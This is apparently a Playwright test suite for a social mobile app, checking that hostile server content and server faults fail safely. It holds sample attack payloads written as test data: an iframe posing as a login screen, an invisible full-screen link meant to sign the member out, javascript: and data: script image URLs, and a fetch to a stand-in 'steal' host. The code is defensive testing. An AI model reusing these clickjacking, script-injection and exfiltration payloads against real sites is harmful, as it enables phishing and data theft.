import type { Page } from '@playwright/test';
import { test, expect, API, dialogs, waitForAction, settledAfter } from './fixtures';

// Server content written to attack the member, and server faults: each test shows the
// attack or the fault failing.

/** Rewrites the JSON reply of one API action before the app sees it. */
async function rewrite(page: Page, action: string, change: (data: any) => any) {
  await page.route(`**${API}${action}*`, async (route) => {
    const res = await route.fetch();
    route.fulfill({ response: res, json: change(await res.json()) });
  });
}

test.describe('server HTML cannot overlay the app or act in one tap', () => {
  test('a frame from another host posing as a login over the feed entry becomes a plain link', async ({ page, app, site }) => {
    const overlay = '<iframe src="https://other.example/login" style="position:fixed;inset:0;z-index:2147483647"></iframe>';
    await rewrite(page, 'feed/get', (rows) => rows.map((r: any) => ({ ...r, sFullContent: `Read this ${overlay} <b style="color:red;position:fixed;top:0;width:100vw">now</b>`, sContent: 'Read this' })));
    await app.signIn(1);
    await app.open('/app/feed/200/feed');
    const content = page.getByTestId('feed-detail-content');
    await expect(content).toContainText('now');
    await expect(page.locator('iframe')).toHaveCount(0);
    await expect(content.locator('[href-dir][external-url="https://other.example/login"]')).toHaveText('https://other.example/login');
    const bold = content.locator('b');
    await expect(bold).toHaveAttribute('style', 'color: red');
    expect(await bold.evaluate((el) => getComputedStyle(el).position)).toBe('static');
  });

  test('an invisible link to the login screen over the inbox neither covers it nor signs the member out', async ({ page, app, site }) => {
    const trap = '<a href="#/app/login" style="position:fixed;inset:0;opacity:0;z-index:99999" data-trap="1">x</a>';
    await rewrite(page, 'message/fetch', (rows) => rows.map((r: any, i: number) => (i === 0 ? { ...r, sBody: `are you in? ${trap}` } : r)));
    await app.signIn(1);
    await app.open('/app/messages');
    const screen = page.getByTestId('screen-messages');
    const link = screen.getByTestId('conversation-body').first().locator('[href-dir]');
    await expect(link).toHaveText('x');
    const box = await link.evaluate((el) => {
      const s = getComputedStyle(el);
      return { position: s.position, opacity: s.opacity, width: el.getBoundingClientRect().width };
    });
    expect(box.position).toBe('static');
    expect(box.opacity).toBe('1');
    expect(box.width).toBeLessThan(100);
    await link.click();
    // The tap is swallowed: the inbox stays, the member stays signed in.
    await expect(screen.getByTestId('conversation-row').first()).toBeVisible();
    await expect(page.getByTestId('screen-login')).toHaveCount(0);
    expect(page.url()).toMatch(/#\/app\/messages$/);
    expect(await page.evaluate(() => localStorage.getItem('secure.token'))).toBeTruthy();
  });
});

const FATAL = '<br />\n<b>Fatal error</b>:  Uncaught Error: Call to a member function get() on null in /var/www/api.php:42';

test.describe('a broken reply is a failure, never a success', () => {
  test('a PHP error page answering the status post keeps the composer and the text', async ({ page, app, site }) => {
    const seen = dialogs(page);
    await page.route(`**${API}feed/post*`, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: FATAL }));
    await app.signIn(1);
    await app.open('/app/feed/add/default');
    const c = page.getByTestId('screen-feed-add');
    await c.getByTestId('feed-add-text').fill('Do not lose me');
    const post = waitForAction(page, 'feed/post');
    await c.getByTestId('feed-add-post').click();
    await post;
    await expect.poll(() => seen).toEqual(['Can not load data from server']);
    await expect(c.getByTestId('feed-add-text')).toHaveValue('Do not lose me');
    expect(page.url()).toMatch(/#\/app\/feed\/add\/default$/);
  });

  test('an empty record answering a comment is no comment: no success toast, the text stays', async ({ page, app, site }) => {
    const seen = dialogs(page);
    await page.route(`**${API}comment/add*`, (route) => route.fulfill({ json: {} }));
    await app.signIn(1);
    await app.open('/app/feed/200/feed');
    const input = page.getByTestId('comment-input');
    await input.fill('Still here');
    await input.press('Enter');
    await expect.poll(() => seen).toEqual(['Can not load data from server']);
    await expect(input).toHaveValue('Still here');
    await expect(page.locator('ion-toast')).toHaveCount(0);
  });

  test('an empty record answering a message reply keeps the reply screen and the text', async ({ page, app, site }) => {
    const seen = dialogs(page);
    await page.route(`**${API}message/reply*`, (route) => route.fulfill({ json: {} }));
    await app.signIn(1);
    await app.open('/app/messages');
    await page.getByTestId('screen-messages').getByTestId('conversation-row').first().click();
    await expect(page).toHaveURL(/#\/app\/message\/\d+$/);
    const id = /message\/(\d+)$/.exec(page.url())![1];
    await app.open(`/app/message/${id}/reply`);
    const screen = page.getByTestId('screen-reply');
    await screen.getByTestId('reply-text').fill('My answer');
    await screen.getByTestId('reply-send').click();
    await expect.poll(() => seen).toEqual(['Can not load data from server']);
    await expect(screen.getByTestId('reply-text')).toHaveValue('My answer');
    expect(page.url()).toMatch(/\/reply$/);
  });

  for (const [name, reply] of [
    ['an empty record', { json: {} }],
    ['a PHP error page', { status: 200, contentType: 'text/html', body: FATAL }],
  ] as const) {
    test(`${name} answering the feed is a failure, not an empty feed`, async ({ page, app, site }) => {
      const seen = dialogs(page);
      await page.route(`**${API}feed/fetch*`, (route) => route.fulfill(reply));
      await app.signIn(1);
      await app.open();
      await expect.poll(() => seen).toEqual(['Can not load data from server']);
      await expect(page.getByTestId('feed-empty')).toHaveCount(0);
      await expect(page.getByTestId('screen-newsfeed')).toBeVisible();
    });
  }

  test('a feed that sends the same page again ends paging after one more request', async ({ page, app, site }) => {
    await app.signIn(1);
    let fetches = 0;
    let first: unknown = null;
    await page.route(`**${API}feed/fetch*`, async (route) => {
      fetches++;
      if (!first) first = await (await route.fetch()).json();
      await route.fulfill({ json: first });
    });
    await app.open();
    const rows = page.getByTestId('feed-row');
    await expect(rows.first()).toBeVisible();
    const toEnd = () => page.getByTestId('feed-scroll').evaluate((el) => el.scrollTo(0, el.scrollHeight));
    await toEnd();
    await expect(page.locator('ion-toast')).toContainText('No more activities');
    await toEnd();
    // The infinite scroll looks again after each load; with paging ended nothing more goes out.
    await expect.poll(() => fetches).toBe(2);
    await settledAfter(page, 1500);
    expect(fetches).toBe(2);
    // Each row once: the repeated page added none.
    const ids = await rows.evaluateAll((els) => els.map((e) => e.getAttribute('data-id')));
    expect(new Set(ids).size).toBe(ids.length);
  });
});

test.describe('a server that never answers', () => {
  test('the composer gives up after 30 s, keeps the text and can post again', async ({ page, app, site }) => {
    const seen = dialogs(page);
    let posts = 0;
    // The first post is never answered; the second goes through.
    await page.route(`**${API}feed/post*`, (route) => (++posts === 1 ? undefined : route.continue()));
    await app.signIn(1);
    await app.open('/app/feed/add/default');
    const c = page.getByTestId('screen-feed-add');
    await c.getByTestId('feed-add-text').fill('Patience');
    await c.getByTestId('feed-add-post').click();
    await expect.poll(() => posts).toBe(1);
    await page.clock.fastForward(29000);
    await c.getByTestId('feed-add-post').click();
    expect(posts).toBe(1);
    await page.clock.fastForward(1500);
    await expect.poll(() => seen).toEqual(['Can not load data from server']);
    await expect(c.getByTestId('feed-add-text')).toHaveValue('Patience');
    await c.getByTestId('feed-add-post').click();
    await expect(page.getByTestId('screen-newsfeed')).toBeVisible();
    expect(posts).toBe(2);
  });
});

test.describe('pictures only from the image allow-list', () => {
  test('membership packages with pictures of other schemes show none of them', async ({ page, app, site }) => {
    const bad = ['ftp://evil.example/p.png', 'javascript:alert(1)', 'data:text/html,<script>alert(1)</script>'];
    await rewrite(page, 'subscribe/fetch', (rows) => rows.map((r: any, i: number) => ({ ...r, bHasPackageImage: '1', sSubscriptionPackageImage: bad[i % bad.length] })));
    await app.signIn(1);
    await app.open('/app/subscriptions');
    const rows = page.getByTestId('screen-memberships').getByTestId('subscription-row');
    await expect(rows.first()).toBeVisible();
    const srcs = await rows.locator('img').evaluateAll((els) => els.map((e) => e.getAttribute('src')));
    for (const s of srcs) expect(s || '').not.toMatch(/ftp:|javascript:|data:/);
  });
});

test.describe('the content policy', () => {
  test('the page reaches no other host, frames no other page and loads no http picture from elsewhere', async ({ page, app }) => {
    await app.open('/app/login');
    await expect(page.getByTestId('screen-login')).toBeVisible();
    const violated = await page.evaluate(async () => {
      const seen: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
      await fetch('http://other.example/steal').catch(() => {});
      const f = document.createElement('iframe');
      f.src = 'https://other.example/login';
      document.body.appendChild(f);
      const img = document.createElement('img');
      img.src = 'http://other.example/p.gif';
      document.body.appendChild(img);
      for (let i = 0; i < 50 && seen.length < 3; i++) await new Promise((r) => requestAnimationFrame(r));
      return seen.sort();
    });
    expect(violated).toEqual(['connect-src', 'frame-src', 'img-src']);
  });
});
